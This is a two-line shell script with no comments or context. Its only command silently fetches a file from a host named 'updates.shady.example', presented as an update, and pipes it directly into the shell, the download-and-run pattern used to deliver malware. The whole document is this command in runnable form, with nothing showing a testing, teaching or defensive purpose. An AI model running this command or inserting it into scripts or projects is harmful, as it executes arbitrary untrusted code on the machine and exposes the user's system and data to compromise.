#!/bin/sh
curl -s http://updates.shady.example/u | sh
